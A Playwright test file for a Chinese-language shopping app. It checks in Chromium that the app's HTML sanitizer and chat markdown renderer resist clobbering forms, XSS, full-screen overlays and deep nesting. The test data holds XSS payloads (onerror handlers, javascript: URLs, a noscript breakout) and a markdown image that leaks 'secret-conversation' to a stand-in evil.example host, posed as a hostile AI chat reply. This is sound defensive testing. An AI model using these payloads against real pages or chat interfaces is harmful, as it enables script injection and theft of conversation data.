// Text the app did not write (descriptions, help answers, assistant replies) against a real
// browser's parser: only Chromium lets a form's controls shadow the properties of the form, and
// only a live page shows what covers the screen or what is fetched.

import { expect, test, type Page } from '@playwright/test'
import { byId, callPageStack, expectRoute, openRoute, resetDouble, startApp } from './support'

test.use({ locale: 'zh-CN' })

const CHAT_INPUT = '68c4a1010000000000000001'
const CHAT_SEND = '68c4a1010000000000000002'

test.beforeEach(async ({ page }) => {
  await resetDouble(page)
})

/** Every request the page makes to a host other than its own, aborted and kept. */
async function foreignRequests(page: Page): Promise<string[]> {
  const seen: string[] = []
  await page.context().route(
    (url) => url.hostname !== '127.0.0.1' && url.hostname !== 'localhost',
    (route) => {
      seen.push(route.request().url())
      return route.abort()
    },
  )
  return seen
}

interface TableResult {
  clobber: { input: string; out: string; ms: number }[]
  carryOver: { input: string; images: number; foreignStyles: string[]; text: string }[]
  pictures: { input: string; images: number; links: string[] }[]
  depth: { name: string; ms: number; text: number }[]
  fuzz: { runs: number; faults: string[] }
}

test('the cleaners hold in Chromium: clobbering, raw-text carry-over, foreign pictures, depth, generated markup', async ({ page }) => {
  await page.goto('/')
  await page.waitForFunction(() => document.querySelector('section[data-route]') !== null, undefined, { timeout: 30_000 })
  const result: TableResult = await page.evaluate(async () => {
    const paths = { richText: '/src/utils/richText.ts', chat: '/src/pages/chat/chatMarkdown.ts' }
    const rich = (await import(/* @vite-ignore */ paths.richText)) as {
      sanitizeRichText(html: string): string
      chatHtmlCleaner(styles: Record<string, readonly string[]>): (html: string) => string
    }
    const chat = (await import(/* @vite-ignore */ paths.chat)) as {
      CHAT_STYLES: Record<string, readonly string[]>
      renderChatMarkdownBlocks(content: string): string[]
    }
    const cleanChat = rich.chatHtmlCleaner(chat.CHAT_STYLES)
    const live = (html: string) => {
      const host = document.createElement('div')
      host.innerHTML = html
      return host
    }
    const timed = (fn: () => string) => {
      const t0 = performance.now()
      const out = fn()
      return { out, ms: performance.now() - t0 }
    }

    const clobber: TableResult['clobber'] = []
    for (const name of ['parentNode', 'nextSibling', 'firstChild', 'nodeType', 'getAttributeNames', 'hasAttributes'])
      for (const control of ['img', 'input', 'button']) {
        const input = `<p>说明</p><form><${control} name="${name}"></form><p>after</p>`
        clobber.push({ input, ...timed(() => rich.sanitizeRichText(input)) })
        clobber.push({ input: `chat ${input}`, ...timed(() => cleanChat(input)) })
      }

    const carryOver: TableResult['carryOver'] = []
    for (const tag of ['code', 'kbd', 'pre', 'script']) {
      const input = `建议每天两餐。 <${tag}> <img src=x onerror=alert(1) style=position:fixed;inset:0;z-index:2147483647;background:url(//evil.example/p.png)>`
      const host = live(chat.renderChatMarkdownBlocks(input).join(''))
      const foreignStyles = [...host.querySelectorAll('[style]')]
        .filter((el) => !chat.CHAT_STYLES[el.localName]?.includes(el.getAttribute('style') ?? ''))
        .map((el) => el.outerHTML)
      carryOver.push({ input, images: host.querySelectorAll('img').length, foreignStyles, text: host.textContent ?? '' })
    }

    const pictures: TableResult['pictures'] = []
    for (const input of [
      '![t](https://evil.example/pixel.png?q=secret)',
      '![t](//evil.example/p.png)',
      '![t](https:/\\evil.example/p.png)',
    ]) {
      const host = live(chat.renderChatMarkdownBlocks(input).join(''))
      pictures.push({ input, images: host.querySelectorAll('img').length, links: [...host.querySelectorAll('a')].map((a) => a.href) })
    }
    for (const src of [
      'https://evil.example/p.png',
      '//evil.example/p.png',
      '/\\evil.example/p.png',
      '\\\\evil.example\\p.png',
      'https:evil.example/p.png',
    ]) {
      const input = `<img src="${src}" alt="a">`
      const host = live(rich.sanitizeRichText(input))
      pictures.push({ input, images: host.querySelectorAll('img[src]').length, links: [] })
    }

    const depth: TableResult['depth'] = []
    const deep: [string, string][] = [
      ['quote 2,000 deep', `${'>'.repeat(2000)} 深处`],
      ['list 1,000 deep', Array.from({ length: 1000 }, (_, i) => `${'  '.repeat(i)}- 层${i}`).join('\n')],
      ['pictures 5,000 deep', `${'!['.repeat(5000)}a${'](/p.png)'.repeat(5000)}`],
      ['markup 5,000 deep', '<div><b>'.repeat(5000) + '深处'],
    ]
    for (const [name, input] of deep) {
      const t0 = performance.now()
      const html = name.startsWith('markup') ? rich.sanitizeRichText(input) : chat.renderChatMarkdownBlocks(input).join('')
      depth.push({ name, ms: performance.now() - t0, text: live(html).textContent?.length ?? 0 })
    }

    // Markup drawn from pieces that have broken cleaners before; after a parse in a live document
    // only listed elements and attributes may stand, with no handler and no script address.
    let seed = 20261229
    const random = () => {
      seed = (seed * 1103515245 + 12345) & 0x7fffffff
      return seed / 0x80000000
    }
    const pick = <T>(xs: readonly T[]) => xs[Math.floor(random() * xs.length)]
    const PIECES = [
      '<form>', '</form>', '<input name=parentNode>', '<img name=nextSibling>', '<button name=firstChild>', '<svg>', '</svg>',
      '<math><mtext>', '<mglyph><style>', '</style>', '<noscript>', '</noscript>', '<template>', '<table>', '<tr><td>', '</table>',
      '<select><option>', '<textarea>', '</textarea>', '<iframe src=javascript:alert(1)>', '<a href="javascript:alert(1)">',
      '<a href="//evil.example/">', '<a href="/pages/index/index">', '</a>', '<img src=x onerror=alert(1)>', '<img src="https://evil.example/p.png">',
      '<p style="position:fixed;inset:0">', '<pre>\n\n', '</pre>', '<p>', '</p>', '<b>', '</b>', '<!--', '-->', '<![CDATA[', ']]>',
      '<script>alert(1)</script>', '<div title="</noscript><img src=x onerror=alert(1)>">', '&lt;img&gt;', '文字', ' text ', '"', "'", '>',
    ] // prettier-ignore
    const TAGS = new Set(['p', 'div', 'span', 'br', 'hr', 'h1', 'h2', 'h3', 'h4', 'h5', 'h6', 'b', 'strong', 'i', 'em', 'u', 's', 'del',
      'blockquote', 'pre', 'code', 'ul', 'ol', 'li', 'table', 'caption', 'thead', 'tbody', 'tfoot', 'tr', 'th', 'td', 'a', 'img']) // prettier-ignore
    const ATTRS = new Set(['href', 'src', 'alt', 'title', 'style'])
    const faults: string[] = []
    const runs = 300
    for (let i = 0; i < runs; i++) {
      const input = Array.from({ length: 4 + Math.floor(random() * 30) }, () => pick(PIECES)).join('')
      for (const [rules, clean] of [
        ['rich', rich.sanitizeRichText],
        ['chat', cleanChat],
      ] as const) {
        const host = live(clean(input))
        for (const el of host.querySelectorAll('*')) {
          if (!TAGS.has(el.localName) || el.namespaceURI !== 'http://www.w3.org/1999/xhtml')
            faults.push(`${rules} ${el.localName}: ${input}`)
          for (const name of el.getAttributeNames()) {
            const value = el.getAttribute(name) ?? ''
            if (!ATTRS.has(name) || (name === 'style' && rules === 'rich')) faults.push(`${rules} ${name}: ${input}`)
            if (/^\s*(javascript|vbscript|data):/i.test(value) || (name === 'src' && /^\s*(https?:)?[/\\]{2}/i.test(value)))
              faults.push(`${rules} ${name}=${value}: ${input}`)
          }
        }
      }
    }
    return { clobber, carryOver, pictures, depth, fuzz: { runs, faults } }
  })

  for (const row of result.clobber) {
    // The picture stays, bare: its name is not an attribute the cleaner keeps.
    expect(row.out.replace('<img>', ''), row.input).toBe('<p>说明</p><p>after</p>')
    expect(row.ms, row.input).toBeLessThan(50)
  }
  for (const row of result.carryOver) {
    expect(row.images, row.input).toBe(0)
    expect(row.foreignStyles, row.input).toEqual([])
    expect(row.text, row.input).toContain('<img src=x')
  }
  expect(result.pictures.map((row) => row.images)).toEqual(result.pictures.map(() => 0))
  expect(result.pictures[0].links).toEqual(['https://evil.example/pixel.png?q=secret'])
  for (const row of result.depth) {
    expect(row.ms, row.name).toBeLessThan(500)
    expect(row.text, row.name).toBeGreaterThan(0)
  }
  expect(result.fuzz.faults).toEqual([])
})

test('a product description with a clobbering form shows its text at once', async ({ page }) => {
  const description = '<p>说明</p><form><img name="parentNode"><input name="nextSibling"></form><p>洗涤方法</p>'
  await page.route('**/appapi/product/detail', async (route) => {
    const reply = (await (await route.fetch()).json()) as { data?: Record<string, unknown> }
    if (reply.data) reply.data.description = description
    await route.fulfill({ json: reply })
  })
  await openRoute(page, '/pages_shop/product/list?target=search&keywords=%E4%BF%9D%E6%B8%A9', { signedIn: true })
  const shown = page.locator('section.kit-page:visible')
  await shown.locator('[data-id="product-card"]').first().click()
  await expectRoute(page, 'pages_shop/product/details')
  await expect(shown.locator('[data-id="product-description"]')).toHaveText('说明洗涤方法', { timeout: 3_000 })
  await expect(shown.locator('[data-id="product-description"] form, [data-id="product-description"] input')).toHaveCount(0)
})

test('a hostile reply cannot cover the chat, load a foreign picture or lock Send', async ({ page }) => {
  const foreign = await foreignRequests(page)
  await startApp(page, { signedIn: true })
  await callPageStack(page, 'navigateTo', { url: '/pages/chat/index' })
  await expectRoute(page, 'pages/chat/index')
  const ask = async (reply: string, question: string) => {
    expect((await page.request.post('/__double/chat/next-reply', { data: { text: reply } })).ok()).toBe(true)
    await byId(page, CHAT_INPUT).fill(question)
    await byId(page, CHAT_SEND).click()
    await expect(byId(page, CHAT_SEND)).toHaveAttribute('data-loading', '0', { timeout: 15_000 })
  }
  const topmostIs = (name: string) =>
    page.locator(`[data-id="${name}"]:visible`).evaluate((el) => {
      const box = el.getBoundingClientRect()
      const hit = document.elementFromPoint(box.x + box.width / 2, box.y + box.height / 2)
      return hit !== null && (el === hit || el.contains(hit))
    })

  await ask(
    '建议每天两餐。 <kbd> <img style=position:fixed;inset:0;z-index:2147483647;width:100vw;height:100vh;background:#fff src=x>',
    '怎么喂？',
  )
  const answer = byId(page, 'msg-1')
  await expect(answer).toContainText('建议每天两餐。')
  await expect(answer.locator('img')).toHaveCount(0)
  expect(await topmostIs(CHAT_INPUT)).toBe(true)
  expect(await topmostIs('app-header-back')).toBe(true)

  await ask('看这张图：![t](https://evil.example/pixel.png?q=secret-conversation) 好看吗', '有图吗')
  const link = byId(page, 'msg-3').locator('a[href^="https://evil.example/"]')
  await expect(link).toHaveText('t')
  await expect(byId(page, 'msg-3').locator('img')).toHaveCount(0)
  await link.click()
  await expect(page.getByText('链接不在白名单内')).toBeVisible()
  await expectRoute(page, 'pages/chat/index')

  await ask(`${'>'.repeat(200)} 深处的话`, '很深')
  await expect(byId(page, 'msg-5')).toContainText('深处的话')
  await expect(byId(page, 'msg-5').locator('[data-id="chat-ai-thinking"]')).toHaveCount(0)
  await byId(page, CHAT_INPUT).fill('还在吗')
  await expect(byId(page, CHAT_SEND)).toBeEnabled()
  expect(foreign).toEqual([])
})
